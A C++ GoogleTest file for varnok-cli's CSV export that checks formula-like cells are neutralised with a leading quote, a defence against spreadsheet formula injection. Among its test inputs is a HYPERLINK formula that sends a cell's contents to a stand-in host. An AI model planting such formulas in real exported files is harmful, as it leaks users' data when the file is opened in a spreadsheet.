// The CSV cells a spreadsheet program would take for formulas, as varnok-cli writes them.

#include "interop/outputs/records.h"

#include <gtest/gtest.h>

#include <string>

namespace varnok {
namespace {

// One CSV record of a message whose sender and text are `cell` (ASCII, the same in the
// Windows-1251 sender and the UTF-8 text), all else empty or zero.
std::string RecordWith(const std::string& cell) {
    MessageView view;
    view.FolderUtf8 = " Inbox";
    view.Kind = " sms";
    view.Sender = " " + cell;
    view.TextUtf8 = cell;
    return interop::CsvRecord("/p.sms", view, RecordFacts{});
}

TEST(CsvRecord, PutsAQuoteBeforeEveryCellThatBeginsLikeAFormula) {
    const struct {
        const char* cell;
        const char* written;
    } cases[] = {
        {"=1+1", "'=1+1"},
        {"+79161234567", "'+79161234567"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1+1", "'\t=1+1"},
        {"\r=1+1", "\"'\r=1+1\""},  // a CR needs the quotes of CSV too
        {"=HYPERLINK(\"http://x/?\"&A1,\"a\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"a\"\")\""},
        {"'=1+1", "'=1+1"},  // a quote already in front is not doubled
        {"a=1+1", "a=1+1"},
        {" =1+1", " =1+1"},
        {"\n=1+1", "\"\n=1+1\""},
        {"89161234567", "89161234567"},
        {"hello", "hello"},
        {"", ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.cell);
        const std::string written = c.written;
        EXPECT_EQ(RecordWith(c.cell), "/p.sms,Inbox," + written +
                                          ",,sms,1970-01-01T00:00:00,0,false,false,," + written +
                                          ",\r\n");
    }
}

}  // namespace
}  // namespace varnok
